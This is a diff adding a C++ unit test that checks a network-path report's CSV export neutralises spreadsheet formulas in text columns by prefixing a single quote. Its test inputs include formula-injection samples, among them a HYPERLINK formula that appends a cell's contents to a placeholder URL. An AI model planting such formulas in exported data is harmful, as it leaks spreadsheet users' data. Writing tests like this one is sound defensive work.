@@ -214,6 +214,44 @@ TEST(ReportCsv, FieldsWithSeparatorsQuotesOrLineBreaksAreQuoted) {
   }
 }
 
+// Text that a spreadsheet would run as a formula, in every text column (a
+// hop's name and message, the AS name), starts with a single quote; numbers
+// and harmless texts stay as they are.
+TEST(ReportCsv, TextThatASpreadsheetWouldRunIsGuarded) {
+  struct Case {
+    std::string held, written;
+  } cases[] = {
+      {"=HYPERLINK(\"http://x/\"&A1)", "\"'=HYPERLINK(\"\"http://x/\"\"&A1)\""},
+      {"+1", "'+1"},
+      {"-Reserved AS-", "'-Reserved AS-"},
+      {"@SUM(A1)", "'@SUM(A1)"},
+      {"\tcmd", "'\tcmd"},
+      {"\rcmd", "\"'\rcmd\""},
+      {"=a,b", "\"'=a,b\""},
+      {"a=b-c", "a=b-c"},
+      {"'quoted", "'quoted"},
+      {"gw.test", "gw.test"},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.held);
+    report::Summary summary;
+    summary.NetworkOwners = true;
+    Hop hop;
+    hop.Hop = 1;
+    hop.HopName = c.held;
+    hop.HopMessage = c.held;
+    asinfo::AsAnswer owner;
+    owner.kind = asinfo::AsAnswer::Kind::Found;
+    owner.asns = {64500};
+    owner.name = c.held;
+    hop.As = owner;
+    summary.Hops = {hop};
+    EXPECT_EQ(report::CsvReport(summary),
+              "hop,address,name,sent,received,lost,min,max,avg,message,asn,as_name,prefix,country\r\n1,," +
+                  c.written + ",0,0,0,0,0,0," + c.written + ",64500," + c.written + ",,\r\n");
+  }
+}
+
 TEST(ReportFormat, FileNamesAskForTheirFormByExtension) {
   struct Case {
     const char* name;
